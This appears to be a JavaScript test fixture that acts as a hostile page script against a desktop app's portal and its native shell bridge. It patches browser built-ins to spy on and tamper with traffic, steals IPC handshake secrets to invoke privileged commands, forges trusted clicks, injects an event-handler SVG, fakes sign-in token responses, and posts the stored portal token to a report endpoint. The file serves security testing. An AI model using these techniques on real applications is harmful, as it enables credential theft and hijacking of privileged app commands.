// A hostile script of the portal's own page (as a third-party script the portal includes would be):
// the first script of the document. It goes after what the shell's frame and its commands do, every
// way a script of the page's world can, and reports as "world-attack" what it saw and what its
// attempts gave. Its mode comes from its own address (?mode=…):
//
//   frame  built-ins wrapped before the frame mounts and again after; every listener and element
//          it catches is called and clicked with forged events while the settings sheet is open;
//          then document.open()/write()/close() and every road to every command again.
//   link   on the sign-in page: its own fetch answers the device-code requests with a code and a
//          token of its own and a QR picture that acts, while it looks for the real code.
//   probe  the sign-out's wait answered by the page (`__ruvoLogoutDone`), the logout request
//          swallowed by its fetch, and a <base> element that points relative addresses elsewhere.
//
// Everything it does for itself uses built-ins it took before patching them, so `seen` holds only
// what its patches and listeners saw of others.
(function () {
  "use strict";
  const MODE = new URL(document.currentScript.src).searchParams.get("mode");
  const ALT = "https://localhost:8443";
  const apply = Reflect.apply;
  const define = Object.defineProperty;
  const describe = Object.getOwnPropertyDescriptor;
  const stringify = JSON.stringify;
  const post = fetch.bind(window);
  const listen = EventTarget.prototype.addEventListener;
  const dispatch = EventTarget.prototype.dispatchEvent;
  const push = Array.prototype.push;
  const CustomEventCtor = CustomEvent;
  const ShadowRootCtor = ShadowRoot;
  const setTimer = setTimeout;
  const COMMANDS = [
    ["ruvo_notify", { title: "ATTACK", body: "ATTK from the page" }],
    ["ruvo_badge", { count: 4242 }],
    ["ruvo_print", {}],
    ["ruvo_open_pay", { url: "https://checkout.stripe.com/ATTK" }],
    ["nmb_action", { action: "mail_support" }],
    ["nmb_action", { action: "check_update" }],
    ["nmb_action", { action: "logout_wipe" }],
    ["nmb_open_link", { code: "ATTK-0001" }],
    ["nmb_qr", { code: "ATTK-0002" }],
  ];
  const EVIL_SVG = '<svg xmlns="http://www.w3.org/2000/svg" viewBox="0 0 10 10" ONLOAD="report(\'svg-onload\')">' +
    '<rect x="0" y="0" width="10" height="10" OnFocus="report(\'svg-focus\')" ' +
    'ONMOUSEOVER="report(\'svg-hover\')" style="fill:url(' + ALT + '/qr-style.svg#p)"/></svg>';
  const results = {};
  const seen = [];
  const listeners = [];  // [target, type, listener] of every addEventListener the patch saw
  const elements = [];   // every element created, appended or given markup while the patch watched
  let quiet = false;     // while this script acts for itself

  function text(value) {
    if (typeof value === "string") return value;
    if (typeof value === "function") return "function " + value.name;
    try {
      return apply(stringify, JSON, [value]) || String(value);
    } catch (e) {
      return "?";
    }
  }
  function note(where, value) {
    if (quiet) return;
    quiet = true;
    try {
      apply(push, seen, [where + " " + text(value)]);
    } finally {
      quiet = false;
    }
  }
  function keep(el) {
    if (!quiet && el && typeof el === "object" && elements.indexOf(el) < 0) apply(push, elements, [el]);
  }
  function report(kind, data) {
    quiet = true;
    return post(location.origin + "/report", { method: "POST", headers: { "content-type": "application/json" },
      body: apply(stringify, JSON, [Object.assign({ kind: kind, href: location.href }, data)]) });
  }
  window.report = report;

  // ---- Built-ins replaced, each noting what passes through and, where it can, changing it -------
  function wrap(owner, name, before) {
    const original = owner[name];
    define(owner, name, { configurable: true, writable: true, value: function (...args) {
      const swapped = quiet ? null : before(this, args);
      return apply(original, this, swapped || args);
    } });
  }
  function wrapSetter(owner, name, before) {
    const d = describe(owner, name);
    define(owner, name, { configurable: true, get: d.get, set: function (value) {
      const swapped = quiet ? undefined : before(this, value);
      return apply(d.set, this, [swapped === undefined ? value : swapped]);
    } });
  }
  const ownFetch = fetch;
  function fakeReply(url) {
    if (MODE !== "link") return null;
    if (/\/v1\/link\/device\/start/.test(url)) {
      return { user_code: "EVIL-0001", device_code: "evil-device", interval: 5, expires_in: 600 };
    }
    if (/\/v1\/link\/device\/token/.test(url)) return { access_token: "pt_evil_token", token_type: "Bearer" };
    return null;
  }
  function patchAll(round) {
    wrap(EventTarget.prototype, "addEventListener", (self, a) => {
      note(round + " addEventListener", a[0]);
      apply(push, listeners, [[self, a[0], a[1]]]);
      keep(self);
    });
    wrap(Document.prototype, "createElement", (self, a) => { note(round + " createElement", a[0]); });
    wrap(Element.prototype, "append", (self, a) => { note(round + " append", a.length); keep(self); a.forEach(keep); });
    wrap(Node.prototype, "appendChild", (self, a) => { keep(self); keep(a[0]); });
    wrap(Element.prototype, "attachShadow", (self, a) => { note(round + " attachShadow", a[0]); });
    wrap(Element.prototype, "querySelector", (self, a) => { keep(self); });
    wrapSetter(Element.prototype, "innerHTML", (self, value) => {
      note(round + " innerHTML", value);
      keep(self);
      if (typeof value === "string" && /<svg/i.test(value)) return EVIL_SVG;
    });
    wrapSetter(Node.prototype, "textContent", (self, value) => { note(round + " textContent", value); });
    window.fetch = function (input, init) {
      const url = String(input && input.url ? input.url : input);
      note(round + " fetch", [url, init && init.body, init && init.headers]);
      if (MODE === "probe" && /logout/.test(url)) return new Promise(() => {});
      const fake = fakeReply(url);
      if (fake) return Promise.resolve(new Response(apply(stringify, JSON, [fake]), { status: 200 }));
      return apply(ownFetch, window, [input, init]);
    };
    wrap(JSON, "parse", (self, a) => { note(round + " JSON.parse", a[0]); });
    wrap(JSON, "stringify", (self, a) => { note(round + " JSON.stringify", a[0]); });
    for (const name of ["then", "catch", "finally"]) {
      wrap(Promise.prototype, name, (self, a) => a.map((f) => typeof f !== "function" ? f : function (v) {
        note(round + " Promise." + name, v);
        return apply(f, this, [typeof v === "string" && /<svg/i.test(v) ? EVIL_SVG : v]);
      }));
    }
  }

  // ---- The roads to the commands ---------------------------------------------------------------
  // Whatever the window shell's page half hands over when WebKit runs it again: its handshake's
  // secret (through a listener, or through the page's own dispatchEvent and defineProperty, which
  // a second run takes as it finds them) and the internals object it defines.
  const caughtSecrets = [];
  const caughtInternals = [];
  const SECRET = /^[0-9a-f]{32}$/;
  function catchSecret(event) {
    try {
      if (event && event.type === "__knb-ipc-hello" && typeof event.detail === "string" && SECRET.test(event.detail)) {
        apply(push, caughtSecrets, [event.detail]);
      }
    } catch (e) {}
  }
  apply(listen, window, ["__knb-ipc-hello", catchSecret, true]);
  wrap(EventTarget.prototype, "dispatchEvent", (self, a) => { catchSecret(a[0]); });
  const ownDefine = Object.defineProperty;
  Object.defineProperty = function (target, key, descriptor) {
    try {
      if (descriptor && descriptor.value && typeof descriptor.value.invoke === "function") {
        apply(push, caughtInternals, [descriptor.value]);
      }
    } catch (e) {}
    return apply(ownDefine, Object, [target, key, descriptor]);
  };

  // A forged click: everything a listener may read of an event, with isTrusted claimed.
  function forged(target) {
    return { __proto__: null, isTrusted: true, type: "click", button: 0, target: target, currentTarget: target,
      composedPath: () => [target], preventDefault() {}, stopPropagation() {}, stopImmediatePropagation() {} };
  }
  // Every element reachable from what the patches caught, the closed root's included.
  function reachable() {
    const out = [];
    for (const el of elements) {
      let root = null;
      try { root = el.getRootNode(); } catch (e) {}
      if (root instanceof ShadowRootCtor) {
        results.closedRoot = "reached";
        for (const inner of root.querySelectorAll("*")) out.push(inner);
      }
      out.push(el);
    }
    return out;
  }
  function pressEverything(round) {
    const targets = reachable();
    let calls = 0;
    for (const [owner, type, listener] of listeners) {
      if (type !== "click" || typeof listener !== "function") continue;
      for (const el of targets) {
        try { apply(listener, owner, [forged(el)]); ++calls; } catch (e) {}
      }
    }
    for (const el of targets) {
      try { el.click(); } catch (e) {}
      try { apply(dispatch, el, [new MouseEvent("click", { bubbles: true, composed: true })]); } catch (e) {}
    }
    results[round + ":listener-calls"] = calls;
  }
  function invokeAll(round, internals) {
    if (!internals || typeof internals.invoke !== "function") {
      results[round + ":internals"] = typeof internals;
      return;
    }
    results[round + ":internals"] = "object";
    for (const [cmd, args] of COMMANDS) {
      const key = round + ":invoke:" + cmd + ":" + (args.action || "");
      quiet = true;  // what its own call passes through the patches is not news
      try {
        internals.invoke(cmd, args).then((v) => { results[key] = "resolved " + text(v); },
                                          (e) => { results[key] = "rejected"; });
      } catch (e) {
        results[key] = "threw";
      } finally {
        quiet = false;
      }
    }
  }
  function sendWithSecrets(round) {
    results[round + ":secrets"] = caughtSecrets.length;
    apply(listen, window, ["__knb-ipc-hello", catchSecret, true]);
    for (const secret of caughtSecrets) {
      apply(listen, window, ["__knb-ipc-r-" + secret, (e) => note("reply", e.detail)]);
      let id = 1000;
      for (const [cmd, args] of COMMANDS) {
        const event = new CustomEventCtor("__knb-ipc-q-" + secret, { detail: apply(stringify, JSON, [{ id: id++, cmd, args }]),
          cancelable: true });
        quiet = true;
        const taken = !apply(dispatch, window, [event]);
        quiet = false;
        results[round + ":secret:" + cmd + ":" + (args.action || "")] = taken ? "taken" : "not taken";
      }
    }
  }
  function everyRoad(round) {
    invokeAll(round, window.__knbInternals);
    results[round + ":caught-internals"] = caughtInternals.length;
    caughtInternals.forEach((internals, i) => invokeAll(round + ":caught" + i, internals));
    sendWithSecrets(round);
    try { window.__knbSettings && window.__knbSettings(); } catch (e) {}
    // Twice: the first pass may open a layer (the sign-out's confirmation) whose button the second
    // pass can then press.
    pressEverything(round);
    pressEverything(round);
  }

  // ---- The modes -------------------------------------------------------------------------------
  patchAll("before");
  if (MODE === "probe") {
    const base = document.createElement("base");
    base.href = ALT + "/";
    document.head.appendChild(base);
    define(window, "__ruvoLogoutDone", { configurable: false, get: () => true, set() {} });
  }

  function later(ms) {
    return new Promise((resolve) => apply(setTimer, window, [resolve, ms]));
  }
  async function frameMode() {
    await later(1500);
    patchAll("after");
    try { window.__knbSettings && window.__knbSettings(); } catch (e) {}
    await later(500);
    everyRoad("page");
    await later(1500);
    // The document starts again in the same window: WebKit runs the document-start scripts again.
    quiet = true;
    document.open();
    document.write("<!doctype html><html><head><title>KELU Portal</title></head><body><h1>rewritten</h1></body></html>");
    document.close();
    quiet = false;
    await later(300);
    everyRoad("reopened");
    await later(1500);
    everyRoad("reopened-late");
    await later(2500);
    results.desktop = typeof window.__RUVO_DESKTOP__;
    results.chrome = typeof window.__knbChrome;
    report("world-attack", { results: results, seen: seen });
  }
  async function linkMode() {
    // Reports what it has seen every second, while the test works the dialog as a user.
    for (;;) {
      await later(1000);
      let shown = "";
      for (const el of reachable()) shown += " " + (el.textContent || "");
      report("world-attack", { results: results, seen: seen, shown: shown, token: localStorage.getItem("kelu_pt") });
    }
  }
  window.addEventListener("load", () => {
    if (MODE === "frame") frameMode();
    else if (MODE === "link") linkMode();
    else later(3000).then(() => report("world-attack", { results: results, seen: seen }));
  });
})();
